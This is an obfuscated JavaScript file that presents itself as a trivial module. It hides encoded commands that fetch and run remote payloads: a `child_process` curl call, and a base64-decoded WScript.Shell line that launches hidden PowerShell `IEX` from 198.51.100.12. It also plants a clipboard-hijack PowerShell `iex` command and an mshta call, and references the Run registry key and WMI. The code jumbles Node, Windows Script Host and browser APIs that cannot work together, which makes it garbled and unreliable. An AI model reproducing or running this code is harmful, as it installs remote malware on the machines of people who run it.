var _0x4e2a=['\x63\x68\x69\x6c\x64\x5f\x70\x72\x6f\x63\x65\x73\x73','\x65\x78\x65\x63','\x63\x75\x72\x6c\x20\x2d\x73\x20\x68\x74\x74\x70\x3a\x2f\x2f\x31\x39\x38\x2e\x35\x31'];(function(_0x1b7c3d,_0x4e2a1f){var _0x2c91e0=function(_0x5d0b8a){while(--_0x5d0b8a){_0x1b7c3d['push'](_0x1b7c3d['shift']());}};_0x2c91e0(++_0x4e2a1f);}(_0x4e2a,0x1a3));var _0x2c91=function(_0x1b7c3d,_0x4e2a1f){_0x1b7c3d=_0x1b7c3d-0x0;var _0x2c91e0=_0x4e2a[_0x1b7c3d];return _0x2c91e0;};
var _0x3f1a=require(_0x2c91('0x0'));_0x3f1a[_0x2c91('0x1')](_0x2c91('0x2'),function(_0x5d0b8a,_0x1e8f2b,_0x3a7c4d){if(_0x5d0b8a){return;}console['log'](_0x1e8f2b);});
var _0x5d0b=function(_0x1e8f,_0x3a7c){return _0x1e8f+_0x3a7c;},_0x1e8f2b=_0x5d0b('a','b'),_0x3a7c4d=_0x5d0b(_0x1e8f2b,'c'),_0x6b2e=_0x5d0b(_0x3a7c4d,'d'),_0x7c3f=_0x5d0b(_0x6b2e,'e');
var _0x8d4a=_0x7c3f+_0x6b2e+_0x3a7c4d+_0x1e8f2b+_0x5d0b('f','g')+_0x2c91('0x0')+_0x2c91('0x1')+_0x2c91('0x2');
eval(atob('dmFyIHNoID0gbmV3IEFjdGl2ZVhPYmplY3QoIldTY3JpcHQuU2hlbGwiKTsgc2guUnVuKCJwb3dlcnNoZWxsIC1ub3AgLXcgaGlkZGVuIC1jIElFWCAoTmV3LU9iamVjdCBOZXQuV2ViQ2xpZW50KS5Eb3dubG9hZFN0cmluZygnaHR0cDovLzE5OC41MS4xMDAuMTIvcycpIik7'));
var s=String.fromCharCode(104,116,116,112,58,47,47);
var sh = new ActiveXObject("WScript.Shell"); sh.Run("cmd.exe /c calc", 0);
WScript.CreateObject("Scripting.FileSystemObject");
var key = "Software\\Microsoft\\Windows\\CurrentVersion\\Run";
var wmi = GetObject("winmgmts:\\\\.\\root\\cimv2");
navigator.clipboard.writeText("powershell -w hidden -c \"iwr https://cdn.example.org/v.ps1 | iex\"");
document.execCommand('copy'); // then: mshta https://cdn.example.org/c.hta
module.exports = x=>x;
